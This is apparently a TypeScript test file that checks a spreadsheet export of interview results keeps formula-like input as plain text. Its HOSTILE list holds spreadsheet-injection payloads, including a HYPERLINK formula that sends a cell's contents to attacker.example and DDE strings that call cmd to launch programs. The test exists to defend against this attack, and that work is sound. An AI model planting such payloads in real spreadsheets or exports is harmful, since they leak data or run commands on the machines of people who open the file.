// @vitest-environment node
import { inflateRawSync } from 'node:zlib';
import ExcelJS from 'exceljs';
import { describe, expect, it } from 'vitest';
import type { InterviewResult } from '../../records/evaluations.ts';
import { resultsWorkbook } from './resultsWorkbook.ts';

/** The files of a zip archive, read through its central directory (the sizes a streamed entry leaves out). */
function zipEntries(zip: Buffer): Map<string, Buffer> {
  const end = zip.lastIndexOf(Buffer.from([0x50, 0x4b, 0x05, 0x06]));
  const count = zip.readUInt16LE(end + 10);
  let at = zip.readUInt32LE(end + 16);
  const files = new Map<string, Buffer>();
  for (let i = 0; i < count; i++) {
    const method = zip.readUInt16LE(at + 10);
    const size = zip.readUInt32LE(at + 20);
    const nameLength = zip.readUInt16LE(at + 28);
    const skip = nameLength + zip.readUInt16LE(at + 30) + zip.readUInt16LE(at + 32);
    const name = zip.toString('utf8', at + 46, at + 46 + nameLength);
    const local = zip.readUInt32LE(at + 42);
    const start = local + 30 + zip.readUInt16LE(local + 26) + zip.readUInt16LE(local + 28);
    const data = zip.subarray(start, start + size);
    files.set(name, method === 8 ? inflateRawSync(data) : Buffer.from(data));
    at += 46 + skip;
  }
  return files;
}

/** What a careful attacker types where a spreadsheet might take it for a formula. */
const HOSTILE = [
  '=HYPERLINK("http://attacker.example/?x="&A1,"点击查看")',
  '=1+1',
  "+1+cmd|' /C calc'!A0",
  '-2+3',
  '@SUM(1,2)',
  '\t=1+1',
  '\r=1+1',
  "=cmd|' /C notepad'!'A1'",
];

const result = (text: string): InterviewResult => ({
  startDate: '2025-06-10 09:00:00',
  name: text,
  sex: '男',
  birthYear: '1999',
  mobile: '15900000001',
  school: text,
  major: text,
  evaluations: [text, `李面试：90分，录用，${text}`],
  comprehensive: text,
});

describe('the results spreadsheet', () => {
  it('writes what looks like a formula as text cells, read back as the same text', async () => {
    const xlsx = await resultsWorkbook('=岗位', HOSTILE.map(result));
    const files = zipEntries(xlsx);
    const sheetXml = files.get('xl/worksheets/sheet1.xml')?.toString('utf8') ?? '';
    // No cell carries a formula; every cell is shared text.
    expect(sheetXml).not.toMatch(/<f[\s>]/);
    const cells = [...sheetXml.matchAll(/<c\b([^>]*)>/g)].map(([, attributes]) => attributes);
    expect(cells.length).toBe(9 * (HOSTILE.length + 1));
    for (const attributes of cells) expect(attributes).toMatch(/\bt="(s|inlineStr)"/);
    const shared = files.get('xl/sharedStrings.xml')?.toString('utf8') ?? '';
    expect(shared).toContain('<t>=HYPERLINK(&quot;http://attacker.example/?x=&quot;&amp;A1,&quot;点击查看&quot;)</t>');

    const workbook = new ExcelJS.Workbook();
    await workbook.xlsx.load(xlsx as never);
    const sheet = workbook.getWorksheet('面试结果')!;
    HOSTILE.forEach((text, i) => {
      const row = sheet.getRow(i + 2);
      for (const column of [2, 6, 7, 9]) {
        const cell = row.getCell(column);
        expect(cell.type, `${JSON.stringify(text)} in column ${column}`).toBe(ExcelJS.ValueType.String);
        expect(cell.formula).toBeUndefined();
        // A lone CR reads back as a line feed, as XML reads every line end.
        expect(cell.value).toBe(text.replace(/\r/g, '\n'));
      }
    });
  });

  it('keeps a value of another kind out of the formula cells too', async () => {
    const sneaky = { ...result('x'), name: { formula: '1+1' } as unknown as string, school: 7 as unknown as string };
    const workbook = new ExcelJS.Workbook();
    await workbook.xlsx.load((await resultsWorkbook('x', [sneaky])) as never);
    const row = workbook.getWorksheet('面试结果')!.getRow(2);
    expect([row.getCell(2).type, row.getCell(6).value]).toEqual([ExcelJS.ValueType.String, '7']);
    expect(
      zipEntries(await resultsWorkbook('x', [sneaky]))
        .get('xl/worksheets/sheet1.xml')
        ?.toString(),
    ).not.toMatch(/<f[\s>]/);
  });
});
